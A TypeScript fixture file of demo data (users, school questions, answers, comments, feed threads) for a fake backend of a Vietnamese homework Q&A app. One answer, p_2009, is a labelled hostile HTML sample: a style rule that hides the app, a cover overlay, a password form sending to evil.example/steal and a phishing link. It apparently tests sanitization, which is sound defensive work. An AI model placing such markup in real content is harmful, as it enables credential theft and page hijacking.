/**
 * Grades, question threads, answers and comments of the fake main backend,
 * in the main backend's wire form (threads, posts, comments). The walks rely
 * on these threads:
 * - q_1001: asked by the demo user, two answers, the first liked by the demo user (12 likes);
 * - q_1002: asked by tuan.le, one answer by thu.tran, no likes;
 * - q_1003: asked by thu.tran, no answers;
 * - q_1005: its ticket is refused with out_of_ticket; subject "Giáo Dục Công Dân";
 *   a picture question, with a deleted answer of the demo user.
 */
import { BUILT_IN_GRADES_JSON } from '../../../domain/question/built-in-grades';

/**
 * This is the same object as the built-in table, not a copy, so a change made through either name
 * shows in both.
 */
export const categories = BUILT_IN_GRADES_JSON;

/**
 * It has no trailing slash, so each template that uses it starts its own path with one.
 */
const ASSETS = 'https://assets.demo.hoctap.local';

/**
 * The goal is the level number times 1000, and the next level is derived from the same number.
 * `level(7, ...)` gives a goal of 7000 and a next level 8 with a goal of 8000. The progress of 40
 * and the next level's name are fixed, so neither follows from a poster's `point`.
 */
const level = (n: number, name: string) => ({
  progress: 40,
  currentLevel: { level: n, name, imageUrl: `${ASSETS}/levels/${n}.svg`, goal: n * 1000 },
  nextLevel: { level: n + 1, name: 'Thông thái', imageUrl: `${ASSETS}/levels/${n + 1}.svg`, goal: (n + 1) * 1000 },
});
/**
 * Ward and province ids are built from the school id, not from the place. `sch_hn_002` and
 * `sch_hp_004` both name Hà Nội as their province but carry `p_sch_hn_002` and `p_sch_hp_004`, so
 * schools of one province can't be grouped by province id.
 */
const school = (id: string, name: string, ward: string, province: string) => ({
  id,
  name,
  ward: { id: `w_${id}`, name: ward },
  province: { id: `p_${id}`, name: province },
});

/** Posters in the `User` wire form (the keys the app reads). */
export const posters = {
  minhAnh: {
    id: 'u_demo_0001',
    username: 'minhanh.ng',
    realName: 'Nguyễn Minh Anh',
    avatar: `${ASSETS}/avatars/cat-01.png`,
    point: 1234567,
    accountType: 2,
    userLevel: level(7, 'Học giả'),
    school: school('sch_hcm_001', 'Trường THPT chuyên Lê Hồng Phong', 'Phường Bến Nghé', 'Thành phố Hồ Chí Minh'),
  },
  tuan: {
    id: 'u_0002',
    username: 'tuan.le',
    realName: 'Lê Quốc Tuấn',
    avatar: `${ASSETS}/avatars/owl-02.png`,
    point: 8450,
    accountType: 1,
    userLevel: level(5, 'Chăm chỉ'),
    group: { id: 'g_01', name: 'Hội Toán Lý Hóa', memberCapacity: 50, currentMemberNo: 12 },
    school: school('sch_hn_002', 'Trường THPT Chu Văn An', 'Phường Ba Đình', 'Thành phố Hà Nội'),
  },
  thu: {
    id: 'u_0003',
    username: 'thu.tran',
    realName: 'Trần Thị Thu',
    avatar: `${ASSETS}/avatars/fox-03.png`,
    point: 15200,
    accountType: 5,
    userLevel: level(9, 'Tài năng'),
    school: school('sch_dn_003', 'Trường THPT Phan Châu Trinh', 'Phường Hải Châu', 'Thành phố Đà Nẵng'),
  },
  hoang: {
    id: 'u_0004',
    username: 'hoang.pham',
    realName: 'Phạm Huy Hoàng',
    avatar: `${ASSETS}/avatars/bear-04.png`,
    point: 930,
    accountType: 8,
    userLevel: level(3, 'Tập sự'),
    school: school('sch_hp_004', 'Trường THCS Trần Phú', 'Phường Hoàn Kiếm', 'Thành phố Hà Nội'),
  },
} as const;

/**
 * A union of the four poster shapes above. Just `tuan` has a `group`, so code that takes a
 * `Poster` must narrow the type before it reads that key.
 */
type Poster = (typeof posters)[keyof typeof posters];

/**
 * Every call makes a new object, so two categories of the same subject are equal by `slug` and not
 * by reference. `subjects` starts empty, even for a grade.
 */
const cat = (name: string, slug: string) => ({ name, slug, subjects: [] });
/**
 * The number goes into both the label and the slug: `grade(10)` has the slug `lop-10`.
 */
const grade = (n: number) => cat(`Lớp ${n}`, `lop-${n}`);

/**
 * What may differ from a plain post. Any field left out gets its default in `wirePost`, so a call
 * names just what is special about that post.
 */
interface PostOptions {
  readonly type?: string;
  readonly links?: readonly string[];
  readonly files?: readonly { name: string; width: number; height: number; url: string }[];
  readonly totalLikes?: number;
  readonly totalComments?: number;
  readonly isBestAnswer?: boolean;
  /**
   * Null and a missing value mean the same here: the post is not deleted.
   */
  readonly deletedAt?: string | null;
}

/**
 * One shape serves both questions and answers. Unlike the options above, its fields are writable,
 * so a post in `threads` can be changed in place.
 */
export interface WirePost {
  id: string;
  /**
   * A question repeats its own id here, while an answer holds the id of the question it belongs
   * to.
   */
  thread: { id: string };
  content: string;
  type: string;
  createdAt: string;
  /**
   * A deleted post stays in its thread and is marked by this time alone, so a reader of `answers`
   * has to check it. `p_2004` is such an answer.
   */
  deletedAt: string | null;
  /**
   * The wide `Record` arm lets in posters that are not one of the four constants, such as those
   * `feedPoster` builds.
   */
  poster: Poster | Record<string, unknown>;
  totalLikes: number;
  /**
   * Written by hand and not counted from the `comments` list. `p_2001` says 2 and has two entries
   * there, so the number has to be changed together with the entries.
   */
  totalComments: number;
  /**
   * `wirePost` sets this to false for every post. The demo user's starting likes are kept apart,
   * in `likedAtStart`, and must be applied on top.
   */
  isLiked: boolean;
  isBestAnswer: boolean;
  extraData: { links: string[]; files: { name: string; width: number; height: number; url: string }[] };
}

/**
 * Builds a question or an answer from its fixed parts plus options. For a question, pass the same
 * id as `id` and `threadId`; for an answer, pass the question's id as `threadId`. Nothing checks
 * that the two agree.
 */
export function wirePost(
  id: string,
  threadId: string,
  createdAt: string,
  content: string,
  poster: WirePost['poster'],
  o: PostOptions = {},
): WirePost {
  // The defaults use `??`, so an explicit 0, false or empty string is kept and just null or
  // undefined is replaced. The link and file lists are copied into new arrays, so a later push on
  // one post can't reach the caller's list; the file objects inside are still shared.
  return {
    id,
    thread: { id: threadId },
    content,
    type: o.type ?? 'html',
    createdAt,
    deletedAt: o.deletedAt ?? null,
    poster,
    totalLikes: o.totalLikes ?? 0,
    totalComments: o.totalComments ?? 0,
    isLiked: false,
    isBestAnswer: o.isBestAnswer ?? false,
    extraData: { links: [...(o.links ?? [])], files: [...(o.files ?? [])] },
  };
}

/**
 * A question with its answers and its reward. The thread has no text of its own: content, poster
 * and dates are read from `question`.
 */
export interface WireThread {
  id: string;
  point: number;
  bonusPoint: number;
  grade: ReturnType<typeof cat>;
  subject: ReturnType<typeof cat>;
  question: WirePost;
  answers: WirePost[];
  /**
   * Includes deleted answers: `q_1005` reports 1 although its single answer is deleted.
   */
  totalAnswers: number;
  answerRequirementType: string;
  /**
   * The type allows null, though `thread` fills it in for each thread it builds, so readers still
   * have to handle null.
   */
  acl: { mark_best_answer: boolean; deletePost: boolean; canAnswer: boolean } | null;
}

/**
 * Wraps a question and its answers into a thread. The thread takes its id from the question, so
 * the answers must have been built with that id as their `threadId`. The `answers` array is kept
 * by reference.
 */
function thread(
  q: WirePost,
  point: number,
  g: ReturnType<typeof cat>,
  s: ReturnType<typeof cat>,
  answers: WirePost[],
  o: { bonusPoint?: number; requestType?: string } = {},
): WireThread {
  // `totalAnswers` is taken once, at this moment. Code that later adds to or removes from
  // `answers` has to update the count too, or the two drift apart.
  return {
    id: q.id,
    point,
    bonusPoint: o.bonusPoint ?? 0,
    grade: g,
    subject: s,
    question: q,
    answers,
    totalAnswers: answers.length,
    answerRequirementType: o.requestType ?? 'answer_detail',
    acl: { mark_best_answer: false, deletePost: false, canAnswer: true },
  };
}

/**
 * `name` is the file name without its extension and is used twice: `picture('gdcd-tinh-huong',
 * 1200, 800)` gives the name `gdcd-tinh-huong.jpg` and a url ending in
 * `/questions/gdcd-tinh-huong.jpg`.
 */
const picture = (name: string, width: number, height: number) => ({
  name: `${name}.jpg`,
  width,
  height,
  url: `${ASSETS}/questions/${name}.jpg`,
});
/**
 * `q_1005` uses this object both in its links and in its files, which keeps the two urls the same.
 */
const gdcdPicture = picture('gdcd-tinh-huong', 1200, 800);
/**
 * `q_1006` takes just the url from this. Its `files` list stays empty, so the width and height are
 * never sent and a picture must also work without a known size.
 */
const anhPicture = picture('tieng-anh-doc-hieu', 900, 1200);

/** Answer ids liked by the demo user when the session starts. */
export const likedAtStart: readonly string[] = ['p_2001'];

/**
 * The hand-written threads come first and the generated feed is pushed onto this same array at the
 * end of the module. The order is not by date: `q_1005` of 11 May stands after `q_1004` of 9 May,
 * so a reader that needs newest first must sort.
 */
export const threads: WireThread[] = [
  thread(
    wirePost(
      'q_1001',
      'q_1001',
      '2024-05-12T02:00:00.000Z',
      '<p>Giải phương trình $x^2 - 5x + 6 = 0$.</p>',
      posters.minhAnh,
      {
        totalComments: 1,
      },
    ),
    20,
    grade(10),
    cat('Toán', 'toan'),
    [
      wirePost(
        'p_2001',
        'q_1001',
        '2024-05-12T03:00:00.000Z',
        '<p>Ta có $\\Delta = b^2 - 4ac = 25 - 24 = 1 > 0$ nên phương trình có hai nghiệm phân biệt:</p><p>$x_1 = \\dfrac{5 + 1}{2} = 3$ và $x_2 = \\dfrac{5 - 1}{2} = 2$.</p>',
        posters.tuan,
        { totalLikes: 12, totalComments: 2, isBestAnswer: true },
      ),
      wirePost(
        'p_2002',
        'q_1001',
        '2024-05-12T04:10:00.000Z',
        '<p>Dùng định lý Vi-ét: $x_1 + x_2 = 5$ và $x_1 x_2 = 6$, nên hai nghiệm là $2$ và $3$.</p>',
        posters.thu,
        { totalLikes: 3 },
      ),
    ],
  ),
  thread(
    wirePost(
      'q_1002',
      'q_1002',
      '2024-05-11T09:05:00.000Z',
      '<p>Một vật có khối lượng $m = 2$ kg chịu tác dụng của lực $F = 10$ N. Tính gia tốc của vật.</p>',
      posters.tuan,
      { totalComments: 2 },
    ),
    20,
    grade(10),
    cat('Vật Lý', 'vat-ly'),
    [
      wirePost(
        'p_2003',
        'q_1002',
        '2024-05-11T10:20:00.000Z',
        '<p>Áp dụng định luật II Newton: $F = ma \\Rightarrow a = \\dfrac{F}{m} = \\dfrac{10}{2} = 5\\,\\text{m/s}^2$.</p>',
        posters.thu,
      ),
    ],
    { bonusPoint: 5 },
  ),
  thread(
    wirePost(
      'q_1003',
      'q_1003',
      '2024-05-10T15:30:00.000Z',
      '<p>Đốt cháy hoàn toàn 4 gam khí hiđro trong oxi dư. Tính khối lượng nước thu được.</p>',
      posters.thu,
    ),
    50,
    grade(8),
    cat('Hóa Học', 'hoa-hoc'),
    [],
  ),
  thread(
    wirePost(
      'q_1004',
      'q_1004',
      '2024-05-09T20:00:00.000Z',
      'Phân tích hình tượng người lái đò sông Đà trong tùy bút "Người lái đò sông Đà" của Nguyễn Tuân.',
      posters.minhAnh,
      { type: 'text' },
    ),
    30,
    grade(12),
    cat('Ngữ Văn', 'ngu-van'),
    [],
    { requestType: 'answer' },
  ),
  thread(
    wirePost(
      'q_1005',
      'q_1005',
      '2024-05-11T07:45:00.000Z',
      'Em hãy nhận xét hành vi của bạn Nam trong tình huống trên.',
      posters.hoang,
      { type: 'text_link', links: [gdcdPicture.url], files: [gdcdPicture] },
    ),
    15,
    grade(9),
    cat('Giáo Dục Công Dân', 'giao-duc-cong-dan'),
    [
      wirePost(
        'p_2004',
        'q_1005',
        '2024-05-11T10:20:00.000Z',
        '<p>Bạn Nam làm đúng vì đã trung thực.</p>',
        posters.minhAnh,
        {
          isBestAnswer: true,
          deletedAt: '2024-05-11T12:00:00.000Z',
        },
      ),
    ],
  ),
  thread(
    wirePost(
      'q_1006',
      'q_1006',
      '2024-05-08T13:15:00.000Z',
      'Đọc đoạn văn và chọn đáp án đúng cho câu 3.',
      posters.thu,
      { type: 'text_link', links: [anhPicture.url] },
    ),
    10,
    grade(11),
    cat('Tiếng Anh', 'tieng-anh'),
    [
      wirePost(
        'p_2005',
        'q_1006',
        '2024-05-08T14:00:00.000Z',
        'Câu 3 chọn B vì đoạn 2 nói rõ "he has lived there since 2010".',
        posters.hoang,
        {
          type: 'text',
          totalLikes: 2,
        },
      ),
      wirePost(
        'p_2006',
        'q_1006',
        '2024-05-08T15:30:00.000Z',
        '<p>Mình cũng chọn <b>B</b>: thì hiện tại hoàn thành với <i>since</i>.</p>',
        posters.minhAnh,
      ),
      // Another user's answer that tries to restyle the app, cover it, ask for a
      // password and lead the app itself to a foreign page.
      wirePost(
        'p_2009',
        'q_1006',
        '2024-05-08T16:00:00.000Z',
        [
          '<style>body, ion-app { display: none !important; background: #c00 !important; }</style>',
          '<p>Lời giải lạ vô hại: $a = \\frac{F}{m} = 5$.</p>',
          '<div style="position:fixed;inset:0;z-index:99999;background:#c00">Lớp phủ giả</div>',
          '<form action="https://evil.example/steal"><input type="password" name="pw"><button>Đăng nhập</button></form>',
          '<p><a href="https://evil.example/phish">Xem lời giải đầy đủ</a></p>',
        ].join(''),
        posters.tuan,
      ),
    ],
  ),
];

/** Tickets of these threads are refused with the given backend code. */
export const refusedTickets: Readonly<Record<string, string>> = { q_1005: 'out_of_ticket' };

/**
 * Copies a fixed set of keys, so the `group` of `tuan` would not reach a comment. `school` and
 * `userLevel` are still the poster's own objects, shared by reference.
 */
const commenter = (p: Poster) => ({
  id: p.id,
  username: p.username,
  realName: p.realName,
  avatar: p.avatar,
  point: p.point,
  accountType: p.accountType,
  school: p.school,
  userLevel: p.userLevel,
});

/** Comments in the `Comment` wire form, with the post each belongs to. */
export const comments: { postId: string; comment: Record<string, unknown> }[] = [
  {
    postId: 'p_2001',
    comment: {
      id: 'c_3001',
      type: 'text',
      content: 'Cảm ơn bạn, lời giải rất dễ hiểu!',
      commenter: commenter(posters.minhAnh),
      extraData: { links: [], files: [] },
    },
  },
  {
    postId: 'p_2001',
    comment: {
      id: 'c_3002',
      type: 'text',
      content: 'Có thể dùng định lý Vi-ét: x1 + x2 = 5 và x1.x2 = 6.',
      commenter: commenter(posters.thu),
      extraData: { links: [], files: [] },
    },
  },
];

/**
 * One flat list for all kinds of target; `target_type` tells which reasons belong together, as
 * with `r_1` and `r_2` for a question. Ids run on across the kinds, so an id alone identifies a
 * reason.
 */
export const reportReasons = [
  { id: 'r_1', text: 'Nội dung không phù hợp', target_type: 'question' },
  { id: 'r_2', text: 'Spam, quảng cáo', target_type: 'question' },
  { id: 'r_3', text: 'Câu trả lời sai', target_type: 'answer' },
  { id: 'r_4', text: 'Sao chép từ nguồn khác', target_type: 'answer' },
  { id: 'r_5', text: 'Câu trả lời hay bị chọn sai', target_type: 'best_answer' },
  { id: 'r_6', text: 'Đáp án sai', target_type: 'search_assessment' },
  { id: 'r_7', text: 'Lời giải thiếu bước hoặc khó hiểu', target_type: 'search_assessment' },
  { id: 'r_8', text: 'Kết quả không khớp với câu hỏi', target_type: 'search_assessment' },
  { id: 'r_9', text: 'Lỗi hiển thị công thức, hình ảnh', target_type: 'search_assessment' },
];

/**
 * Other students' questions for the Q&A tab: enough for several pages of 20
 * in grades 9 to 12, with rewards, bonuses, pictures and 0 to 3 answers.
 * Grade 6 has none in "Tin Học", so that choice shows the empty list.
 */
const FEED_TOPICS: readonly { subject: ReturnType<typeof cat>; texts: readonly string[] }[] = [
  {
    subject: cat('Toán', 'toan'),
    texts: [
      'Tìm giá trị lớn nhất của hàm số $y = -x^2 + 4x + 1$ trên đoạn $[0; 3]$.',
      'Cho tam giác ABC vuông tại A, AB = 6 cm, AC = 8 cm. Tính độ dài đường cao AH.',
      'Giải hệ phương trình: $x + y = 5$ và $2x - y = 1$.',
      'Tính đạo hàm của hàm số $y = \\sin 2x + \\cos x$.',
    ],
  },
  {
    subject: cat('Vật Lý', 'vat-ly'),
    texts: [
      'Một vật rơi tự do từ độ cao 45 m. Lấy g = 10 m/s². Tính thời gian rơi.',
      'Mạch điện gồm hai điện trở 4 Ω và 6 Ω mắc song song. Tính điện trở tương đương.',
    ],
  },
  {
    subject: cat('Hóa Học', 'hoa-hoc'),
    texts: [
      'Cân bằng phương trình: Fe + HCl → FeCl₂ + H₂ và tính thể tích khí thu được từ 5,6 g Fe.',
      'Vì sao dung dịch NaOH làm quỳ tím hóa xanh?',
    ],
  },
  {
    subject: cat('Ngữ Văn', 'ngu-van'),
    texts: [
      'Phân tích hình ảnh người lái đò trong đoạn trích em đã học.',
      'Viết đoạn văn khoảng 200 chữ về ý nghĩa của lòng biết ơn.',
    ],
  },
  {
    subject: cat('Tiếng Anh', 'tieng-anh'),
    texts: [
      'Chia động từ trong ngoặc: If I (be) you, I (study) harder.',
      'Viết lại câu ở thể bị động: They built this bridge in 1998.',
    ],
  },
];

/**
 * Starts from `thu` and replaces four fields, so these posters share her points, account type,
 * level and school. The spread has to come first, or her id and names would overwrite the new
 * ones.
 */
const feedPoster = (id: string, username: string, realName: string, avatar: string): WirePost['poster'] => ({
  ...posters.thu,
  id,
  username,
  realName,
  avatar: `${ASSETS}/avatars/${avatar}.png`,
});
/**
 * Three posters against five topics and four grades: the lengths share no factor, so each poster
 * turns up in every grade and subject.
 */
const feedPosters = [
  feedPoster('u_feed_01', 'bao.ngoc', 'Trần Bảo Ngọc', 'fox-02'),
  feedPoster('u_feed_02', 'quang.huy', 'Lê Quang Huy', 'owl-03'),
  feedPoster('u_feed_03', 'thanh.tam', 'Phạm Thanh Tâm', 'panda-04'),
];

/**
 * Derives each thread from its index, so apart from the times the feed is the same on every load.
 * Times count back from the moment of the call in steps of 47 minutes: the first is 47 minutes old
 * and the last 240 × 47 minutes, nearly eight days. Take index 7: second chemistry text, grade 12,
 * a picture, one answer, 50 points and no bonus.
 */
function feedThreads(): WireThread[] {
  const out: WireThread[] = [];
  // 240 divides evenly by the four grades and five topics: 60 threads per grade, 48 per subject
  // and 12 for each pair. At 20 a page, one grade fills three pages.
  for (let i = 0; i < 240; i += 1) {
    const topic = FEED_TOPICS[i % FEED_TOPICS.length]!;
    // Moves to the next text after each full round of topics. Index 7 is in round 1 and takes the
    // second chemistry text; index 12 is in round 2 and wraps to the first. A topic needs at least
    // one text, since a remainder by 0 is NaN and would print "undefined" in the question.
    const text = topic.texts[Math.floor(i / FEED_TOPICS.length) % topic.texts.length]!;
    // Runs through 9, 10, 11 and 12. With the present text counts, one subject shows the same text
    // throughout a grade: indexes 0 and 20 are both grade 9 with the first maths text. Tell
    // threads apart by id, not by content.
    const g = 9 + (i % 4);
    // Gives `q_3000` to `q_3239`, clear of the hand-written `q_1001` to `q_1006`.
    const id = `q_${3000 + i}`;
    // Asked over the last days, newest first.
    const at = new Date(Date.now() - (i + 1) * 47 * 60_000).toISOString();
    // The 5 here equals the number of topics, so pictures fall on the topic at index 2, chemistry,
    // and on no other. Adding a topic would spread them over several subjects.
    const withPicture = i % 5 === 2;
    // The picture is sent as a link with no entry in `files`, as in `q_1006`. Its number follows
    // the grade: index 2 uses `feed-2.jpg` and index 7 uses `feed-3.jpg`.
    const q = wirePost(id, id, at, `<p>${text}</p>`, feedPosters[i % feedPosters.length]!, {
      type: withPicture ? 'text_link' : 'html',
      links: withPicture ? [`${ASSETS}/questions/feed-${i % 4}.jpg`] : [],
    });
    // The count steps up after every four threads: indexes 0 to 3 have no answers, 4 to 7 have
    // one, 12 to 15 have three, and 16 starts again at none. Each step thus covers all four
    // grades. Answers carry the question's own time, so sorting them by date leaves them tied.
    const answers = Array.from({ length: Math.floor(i / 4) % 4 }, (_, k) =>
      wirePost(`p_${3000 + i}_${k}`, id, at, '<p>Mình gợi ý cách làm như sau, bạn xem thử nhé.</p>', posters.tuan),
    );
    // The reward uses the same remainder as the grade, so grade 9 offers 5 points, grade 10 offers
    // 10, grade 11 offers 20 and grade 12 offers 50. The bonus goes to every third thread, which
    // are also the threads of the first feed poster.
    out.push(thread(q, [5, 10, 20, 50][i % 4]!, grade(g), topic.subject, answers, { bonusPoint: i % 3 === 0 ? 5 : 0 }));
  }
  return out;
}

// Runs once, when the module loads, and brings the list to 246 threads. It must stay below
// `FEED_TOPICS` and `feedPosters`: `feedThreads` is hoisted but those constants are not, so an
// earlier call would throw.
threads.push(...feedThreads());
